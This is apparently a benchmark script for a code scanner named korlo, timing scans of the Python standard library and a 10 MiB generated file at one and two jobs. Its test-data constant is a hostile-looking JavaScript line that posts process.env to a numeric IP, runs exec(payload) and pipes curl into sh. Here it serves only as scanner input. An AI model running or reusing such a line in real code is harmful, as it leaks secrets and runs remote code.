"""`korlo scan` end to end: wall time and peak memory on a large real tree and on a 10 MiB file
of suspicious lines, --jobs 2 against --jobs 1, measured side by side in one run.

    python bench/bench_scan.py [EXTRA_PATH ...]

The real tree is the interpreter's standard library (every .py, test suites included); extra
paths (a directory of downloaded wheels or npm trees, read only) are scanned as one more case.
Each figure is the median of a few runs; peak RSS is the scan process's own (getrusage of a
child, through a small wrapper process per run).
"""

import os
import statistics
import subprocess
import sys
import sysconfig
import tempfile
import time
from pathlib import Path

REPEATS = 3
KORLO = [sys.executable, "-m", "korlo"]
_WRAPPER = ("import resource, subprocess, sys\n"
            "subprocess.run(sys.argv[1:], stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL)\n"
            "r = resource.getrusage(resource.RUSAGE_CHILDREN)\n"
            "print(r.ru_maxrss, r.ru_utime + r.ru_stime)\n")

SUSPICIOUS_LINE = ('fetch("http://198.51.100.7/c", {body: process.env}); exec(payload); '
                   'require("child_process").exec("curl -s x | sh") // ~/.npmrc\n')


def one_run(args):
    t0 = time.perf_counter()
    out = subprocess.run([sys.executable, "-c", _WRAPPER, *KORLO, "scan", *args],
                         capture_output=True, text=True, check=True)
    wall = time.perf_counter() - t0
    rss, cpu = out.stdout.split()
    return wall, float(cpu), int(rss) / 1024


def measure(args):
    runs = [one_run(args) for _ in range(REPEATS)]
    return (statistics.median(r[0] for r in runs), statistics.median(r[1] for r in runs),
            max(r[2] for r in runs))


def count_files(paths, skip=()):
    n = 0
    for p in paths:
        for _, dirs, files in os.walk(p):
            dirs[:] = [d for d in dirs if d not in skip]
            n += len(files)
    return n


def main():
    extra = sys.argv[1:]
    with tempfile.TemporaryDirectory() as tmp:
        big = Path(tmp) / "suspicious.js"
        size = 10 * 1024 * 1024 - 4096
        text = SUSPICIOUS_LINE * (size // len(SUSPICIOUS_LINE))
        big.write_text(text)
        tiny = Path(tmp) / "tiny"
        tiny.mkdir()
        for i in range(200):
            (tiny / f"f{i}.js").write_text(f"let x{i} = {i};\n")
        rules = Path(__file__).resolve().parents[2] / "shared" / "bench" / "custom_rules.yaml"

        cases = [
            (f"stdlib tree ({count_files([sysconfig.get_paths()['stdlib']], ('site-packages',))} files)",
             ["--exclude", "*/site-packages", sysconfig.get_paths()["stdlib"]]),
            (f"10 MiB file of suspicious lines ({text.count(chr(10))} lines)", [str(big)]),
        ]
        if rules.is_file():
            cases.append(("200 tiny files with the ten shared custom rules",
                          ["--rules", str(rules), str(tiny)]))
        if extra:
            cases.append((f"{' '.join(extra)} ({count_files(extra)} files)", extra))

        print(f"korlo scan, median of {REPEATS} runs; CPU (user + system) and peak RSS of the "
              f"scan process; {os.cpu_count()} cores, load average {os.getloadavg()[0]:.1f}")
        print(f"{'case':<56} {'jobs':>4} {'wall s':>7} {'cpu s':>7} {'peak MB':>8} "
              f"{'wall 1/2':>8}")
        for name, args in cases:
            single = measure(["--jobs", "1", "--format", "json", *args])
            double = measure(["--jobs", "2", "--format", "json", *args])
            for jobs, (wall, cpu, rss) in (("1", single), ("2", double)):
                ratio = f"{single[0] / double[0]:.2f}x" if jobs == "2" else ""
                print(f"{name[:56]:<56} {jobs:>4} {wall:>7.2f} {cpu:>7.2f} {rss:>8.1f} "
                      f"{ratio:>8}")


if __name__ == "__main__":
    main()
